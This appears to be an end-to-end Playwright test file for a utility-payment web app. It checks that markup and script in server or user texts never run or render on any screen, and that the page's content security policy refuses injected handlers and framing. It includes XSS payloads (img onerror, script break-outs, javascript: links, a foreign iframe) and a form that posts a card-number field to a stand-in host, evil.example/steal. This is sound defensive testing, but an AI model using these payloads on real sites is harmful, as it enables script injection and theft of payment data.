// Texts of the server and of the user that hold markup and script, through every screen that
// shows them: the search list, the pay page, the status page and the history. Nothing may run,
// nothing may be read as markup, nothing may reach a foreign host and a phone-wide page may not
// grow sideways. All under the content policy of src/index.html alone (with the one header a
// host of the web build sends), not the stand-in's stricter one.

import assert from 'node:assert/strict';
import { readFileSync } from 'node:fs';
import { describe, test } from 'node:test';
import {
  SEL,
  activePage,
  browserSuite,
  openApp,
  script,
  stillAfter,
  waitFor,
  withOpenApp,
  withoutOfflinePictures,
} from './harness.mjs';
import { searchAnswer } from '../server/demo-data.mjs';
import { WEB_HOST_CONTENT_POLICY } from '../server/stand-in.mjs';

let stack;
let browser;
let token;
browserSuite((suite) => ({ stack, browser, token } = suite), {
  deviceID: 'e2e-hostile',
  standIn: { pagePolicy: 'web-host' },
});

const FOREIGN = 'https://evil.example';
/** The submit script the 3-D Secure form page once carried, which the policy allowed by hash. */
const OLD_SUBMIT = 'document.getElementById("hPayFormForm").submit();';
const FOREIGN_POST =
  `<form id="hPayFormForm" action="${FOREIGN}/steal" method="post"><input name="pan" value="x"></form>` +
  `<img src="x" onerror='${OLD_SUBMIT}'>`;

/** The requests to the foreign host, answered here so that none leaves the machine. */
async function foreignRequests(context) {
  const seen = [];
  await context.route(`${FOREIGN}/**`, (route) => {
    seen.push(`${route.request().method()} ${route.request().url()}`);
    return route.fulfill({ status: 204 });
  });
  return seen;
}

const ELS = '59АС400700';
const LONG = 'Ж'.repeat(100000);

// Each sets window.__pwned if it ever runs.
const HOSTILE = [
  ['an image with onerror', '<img src=x onerror="window.__pwned=1">'],
  ['a closed attribute and a script', '"><script>window.__pwned=1</script><b class="x">'],
  ['a javascript: link', '<a href="javascript:window.__pwned=1" id="pwn">оплатить</a>'],
  ['a bare javascript: address', 'javascript:window.__pwned=1'],
  ['a form posted to a foreign host by a handler', FOREIGN_POST],
  ['a frame of a foreign host', `<iframe src="${FOREIGN}/frame"></iframe>`],
  ['line and paragraph separators', 'первая\u2028вторая\u2029третья'],
  ['100 000 characters without a space', LONG],
];

function hostileSearch(text) {
  const answer = searchAnswer([ELS]);
  const [charge] = answer.charges;
  charge.chargeData.purpose = text;
  charge.chargeData.payeeName = text;
  charge.chargeData.addressUserJkh = { addressString: text };
  charge.chargeData.additionalData = { shortPurpose: text };
  return { answer, charge };
}

/** What would show that a text ran or was read as markup, and the page's sideways overflow. */
function damage(page) {
  return page.evaluate(() => {
    const app = document.querySelector('ion-app');
    return {
      pwned: window.__pwned ?? null,
      markup: app.querySelectorAll(
        'img[src="x"], script, b.x, a#pwn, a[href^="javascript:"], form#hPayFormForm, iframe',
      ).length,
      overflow: Math.max(
        document.documentElement.scrollWidth,
        // A box pushed wider than the screen, even inside a clipping parent.
        ...[...document.querySelectorAll('ion-nav > .ion-page:last-child *')].map((e) =>
          Math.ceil(e.getBoundingClientRect().right),
        ),
        document.body.scrollWidth,
        ...[...document.querySelectorAll('ion-nav > .ion-page:last-child ion-content')].map(
          (c) => c.shadowRoot?.querySelector('.inner-scroll')?.scrollWidth ?? 0,
        ),
      ),
    };
  });
}

/**
 * Waits until every picture on the page, in shadow roots too, has loaded or failed: an image's
 * error handler, the way a text read as markup would run, has had its chance to fire.
 */
function imagesSettled(page) {
  return waitFor(
    () => {
      const images = [];
      const collect = (root) => {
        images.push(...root.querySelectorAll('img'));
        for (const el of root.querySelectorAll('*')) if (el.shadowRoot) collect(el.shadowRoot);
      };
      collect(document);
      // A lazy picture off screen is not fetched at all, and no text can make one.
      return images.every((img) => img.complete || img.loading === 'lazy');
    },
    { page, message: 'the pictures loaded or failed' },
  );
}

/** Nothing a hostile text could make run has run: checked once the pictures settled, and on. */
async function nothingRan(page, screen) {
  await imagesSettled(page);
  // A handler fires a task after its picture failed; what it did would show within this time.
  await stillAfter(300, async () =>
    assert.equal(await page.evaluate(() => window.__pwned ?? null), null, `${screen}: nothing ran`),
  );
}

const shownText = (page) =>
  page.evaluate(() => document.querySelector('ion-nav > .ion-page:last-child').textContent);

async function assertHarmless(page, text, screen, { shown: showsText = true } = {}) {
  await nothingRan(page, screen);
  const seen = await damage(page);
  assert.equal(seen.pwned, null, `${screen}: nothing ran`);
  assert.equal(seen.markup, 0, `${screen}: nothing was read as markup`);
  assert.ok(seen.overflow <= 360, `${screen}: the page is ${seen.overflow} px wide`);
  if (showsText && text !== LONG) {
    const shown = await shownText(page);
    const visible = text.replace(/[\u2028\u2029]/g, '');
    assert.ok(
      shown.replace(/[\u2028\u2029]/g, '').includes(visible.slice(0, 30)),
      `${screen}: the text is shown as text`,
    );
  }
}

async function tapMenuEntry(page, icon) {
  await page
    .locator('ion-nav > .ion-page:last-child')
    .locator('ion-menu-button, ion-button[name="menu"]')
    .first()
    .click();
  await waitFor(() => document.querySelector('ion-menu')?.isOpen(), { page, message: 'menu' });
  await page.locator(`ion-menu [id="submit#${icon}"]`).click();
  await waitFor(async () => !(await document.querySelector('ion-menu')?.isOpen()), {
    page,
    message: 'the side menu closes',
  });
}

describe('hostile texts', () => {
  for (const [name, text] of HOSTILE) {
    test(`${name}: the search list, the pay page, the status page and the history`, async () => {
      const { answer, charge } = hostileSearch(text);
      await script(stack, 'search', { body: answer, times: 0 });
      await script(stack, 'paymentinfo', {
        body: {
          code: 0,
          status: { code: 30, date: '2025-06-02T10:00:00+03:00', cancel_reason: text },
        },
        times: 0,
      });
      const app = await openApp(browser, stack, {
        settings: {
          token,
          wasThereFirstSearch: true,
          estateList: [{ els: ELS, placeName: 'home', name: text.slice(0, 200) }],
        },
        contextOptions: { viewport: { width: 360, height: 740 } },
      });
      const { page } = app;
      const foreign = await foreignRequests(app.context);
      try {
        await activePage(page, 'search-page');
        const row = page.locator(SEL.search.row).first();
        await row.waitFor({ state: 'visible', timeout: 15000 });
        await assertHarmless(page, text, 'search list');

        await row.locator(SEL.search.rowPay).click();
        await activePage(page, SEL.pay.tag, 2);
        await waitFor(() => document.querySelector('ion-loading') === null, { page });
        // The pay page keeps the purpose and the payee folded under its details.
        await assertHarmless(page, text, 'pay page', { shown: false });

        const record = {
          paymentHash: `hostile-${HOSTILE.findIndex(([n]) => n === name)}`,
          pcid: 4242,
          status: 1,
          kvit: false,
          amount: charge.chargeData.amount,
          totalAmount: Number(charge.commissions.paytype.card.amountWithFee),
          createTime: new Date().toString(),
          charge,
        };
        await page.evaluate((r) => window.__e2e.openPayment(r, { isResult: true }), record);
        await activePage(page, 'payment-item', 2);
        await waitFor(
          () => /не выполнен/.test(document.querySelector('payment-item h1')?.textContent ?? ''),
          { page, timeout: 15000, message: 'the refused status' },
        );
        await assertHarmless(page, text, 'status page');

        await page.goto(stack.url);
        await activePage(page, 'search-page');
        await tapMenuEntry(page, 'history');
        await activePage(page, 'page-payments');
        await page.locator('page-payments payments-auth').first().waitFor();
        const seen = await damage(page);
        assert.equal(seen.pwned, null, 'history: nothing ran');
        assert.equal(seen.markup, 0, 'history: nothing was read as markup');
        assert.ok(seen.overflow <= 360, `history: the page is ${seen.overflow} px wide`);
        assert.deepEqual(foreign, [], 'nothing reached the foreign host');
        assert.deepEqual(withoutOfflinePictures(app.errors), []);
      } finally {
        await app.close();
      }
    });
  }

  test('a refusal message of the search is shown as text', async () => {
    const text = '<img src=x onerror="window.__pwned=1"><script>window.__pwned=1</script>';
    await script(stack, 'search', { body: { code: 13, message: text }, times: 0 });
    const app = await openApp(browser, stack, {
      settings: {
        token,
        wasThereFirstSearch: true,
        estateList: [{ els: ELS, placeName: 'home', name: 'Дача' }],
      },
      contextOptions: { viewport: { width: 360, height: 740 } },
    });
    try {
      await activePage(app.page, 'search-page');
      await app.page.locator('search-page loader-error').waitFor({ state: 'visible' });
      await nothingRan(app.page, 'the refused search');
      const seen = await damage(app.page);
      assert.equal(seen.pwned, null);
      assert.equal(seen.markup, 0);
      assert.ok(seen.overflow <= 360);
    } finally {
      await app.close();
    }
  });
});

/** The toasts on screen: what they show, what their shadow holds of markup, and their width. */
function toastDamage(page) {
  return page.evaluate(() =>
    [...document.querySelectorAll('ion-toast')]
      .filter((t) => !t.classList.contains('overlay-hidden'))
      .map((t) => {
        const root = t.shadowRoot;
        const wrapper = root?.querySelector('.toast-wrapper');
        return {
          text: root?.querySelector('.toast-message')?.textContent ?? '',
          markup:
            root?.querySelectorAll('img, script, b.x, a#pwn, a[href^="javascript:"], form, iframe')
              .length ?? 0,
          right: Math.ceil(
            Math.max(
              wrapper?.getBoundingClientRect().right ?? 0,
              ...[...(root?.querySelectorAll('*') ?? [])].map(
                (e) => e.getBoundingClientRect().right,
              ),
            ),
          ),
        };
      }),
  );
}

/** A toast holding the text, and everything about it harmless. */
async function assertHarmlessToast(page, text, screen) {
  const visible = text.replace(/[\u2028\u2029]/g, '').slice(0, 30);
  const toasts = await waitFor(
    async () => {
      const shown = await toastDamage(page);
      return (
        shown.length > 0 &&
        shown.some((t) => t.text.replace(/[\u2028\u2029]/g, '').includes(visible)) &&
        shown
      );
    },
    { message: `${screen}: the toast with the text` },
  );
  await nothingRan(page, screen);
  assert.equal(await page.evaluate(() => window.__pwned ?? null), null, `${screen}: nothing ran`);
  for (const toast of toasts) {
    assert.equal(toast.markup, 0, `${screen}: nothing was read as markup`);
    assert.ok(toast.right <= 360, `${screen}: the toast is ${toast.right} px wide`);
  }
  const seen = await damage(page);
  assert.equal(seen.markup, 0, `${screen}: nothing was read as markup on the page`);
}

describe('hostile texts in toasts', () => {
  for (const [name, text] of HOSTILE) {
    test(`${name}: a push notice's title and body, and a refusal of the status page`, async () => {
      await script(stack, 'paymentinfo', { body: { code: 13, message: text }, times: 0 });
      const app = await openApp(browser, stack, {
        settings: {
          token,
          wasThereFirstSearch: true,
          estateList: [{ els: ELS, placeName: 'home', name: 'Дача' }],
        },
        contextOptions: { viewport: { width: 360, height: 740 } },
      });
      const { page } = app;
      const foreign = await foreignRequests(app.context);
      try {
        await activePage(page, 'search-page');
        // A notice that arrives while the app is open shows its texts in a toast at the top.
        await waitFor(() => window.__e2ePush?.inits >= 1, { page, message: 'push set up' });
        await page.evaluate(
          (t) => window.__e2ePush.receive({ id: 'hostile', title: t, body: t, data: { url: t } }),
          text,
        );
        await assertHarmlessToast(page, text, 'push toast');
        await waitFor(() => !document.querySelector('ion-toast'), {
          page,
          message: 'the push toast closes',
        });

        const { charge } = hostileSearch('Квартплата');
        const record = {
          paymentHash: 'hostile-refusal',
          pcid: 4242,
          status: 1,
          kvit: false,
          amount: charge.chargeData.amount,
          totalAmount: Number(charge.commissions.paytype.card.amountWithFee),
          createTime: new Date().toString(),
          charge,
        };
        await page.evaluate((r) => window.__e2e.openPayment(r), record);
        await activePage(page, 'payment-item', 2);
        await waitFor(() => !document.querySelector('ion-loading:not(.overlay-hidden)'), {
          page,
          message: 'the wait indicator goes',
        });
        // The server's refusal of "Уточнить статус платежа" shows its message in a toast.
        await page.locator('payment-item ion-button[name="refresh"]').click();
        await assertHarmlessToast(page, text, 'refusal toast');
        assert.deepEqual(foreign, [], 'nothing reached the foreign host');
        assert.deepEqual(withoutOfflinePictures(app.errors), []);
      } finally {
        await app.close();
      }
    });
  }
});

/** The policy of src/index.html's <meta>, as written there. */
function indexPolicy() {
  const html = readFileSync(new URL('../src/index.html', import.meta.url), 'utf8');
  return /http-equiv="Content-Security-Policy"\s+content="([^"]+)"/.exec(html)[1];
}

describe('the content policy of src/index.html', () => {
  test('is the one in force: the page carries it and the host adds only frame-ancestors', async () => {
    const answer = await fetch(stack.url);
    assert.equal(answer.headers.get('content-security-policy'), WEB_HOST_CONTENT_POLICY);
    await withOpenApp(browser, stack, {}, async ({ page }) => {
      const meta = await page.evaluate(
        () => document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.content,
      );
      assert.equal(meta, indexPolicy());
      assert.match(meta, /script-src 'self';/);
      assert.doesNotMatch(meta, /unsafe-hashes|unsafe-inline'[^;]*; style|sha256-/);
    });
  });

  test('refuses injected handlers, the old submit script among them: nothing posts abroad', async () => {
    await withOpenApp(
      browser,
      stack,
      {},
      async ({ page, context, errors }) => {
        const foreign = await foreignRequests(context);
        await waitFor(() => document.querySelector('ion-nav')?.childElementCount > 0, {
          page,
          message: 'a root page',
        });
        const before = page.url();
        await page.evaluate((post) => {
          // As a flaw that wrote server text as markup would: the form with the old submit
          // handler, a plain handler, and the stylesheet loader the build once wrote.
          const sheet = document.querySelector('link[rel=stylesheet]').getAttribute('href');
          const box = document.createElement('div');
          box.innerHTML =
            post +
            `<img src="x" onerror="window.__pwned=1">` +
            `<link rel="stylesheet" href="${sheet}" media="print" onload="this.media='all'">`;
          document.body.appendChild(box);
        }, FOREIGN_POST);
        const refused = () => errors.filter((e) => e.startsWith('csp: script-src-attr')).length;
        await waitFor(() => refused() > 0, { message: 'the policy refused a handler' });
        // The other handlers' refusals come as their elements act; nothing else comes meanwhile.
        await waitFor(() => refused() >= 3, { message: 'every handler refused' });
        await stillAfter(500, () => foreign.length === 0 && refused() === 3);
        assert.deepEqual(foreign, [], 'nothing reached the foreign host');
        assert.equal(await page.evaluate(() => window.__pwned ?? null), null, 'nothing ran');
        assert.equal(refused(), 3, 'every handler was refused');
        assert.equal(page.url(), before, 'the app stayed');
      },
      {
        allowed: [
          /^csp: script-src-attr refused inline/,
          /^console: Executing inline event handler violates/,
          /Failed to load resource.*\/x\)$/,
        ],
      },
    );
  });

  test('no page frames the app: the host says frame-ancestors none', async () => {
    await withOpenApp(
      browser,
      stack,
      {},
      async ({ page, errors }) => {
        const framed = await page.evaluate(async () => {
          const frame = document.createElement('iframe');
          frame.src = '/';
          const loaded = new Promise((resolve) => frame.addEventListener('load', resolve));
          document.body.appendChild(frame);
          await loaded;
          let inside;
          try {
            inside = frame.contentDocument?.querySelector('app-root') ? 'the app' : 'no app';
          } catch {
            inside = 'cross-origin';
          }
          frame.remove();
          return inside;
        });
        assert.notEqual(framed, 'the app');
        assert.ok(
          errors.some((e) => /frame-ancestors 'none'/.test(e)),
          'refused for its frame-ancestors',
        );
      },
      { allowed: [/frame-ancestors 'none'/] },
    );
  });
});
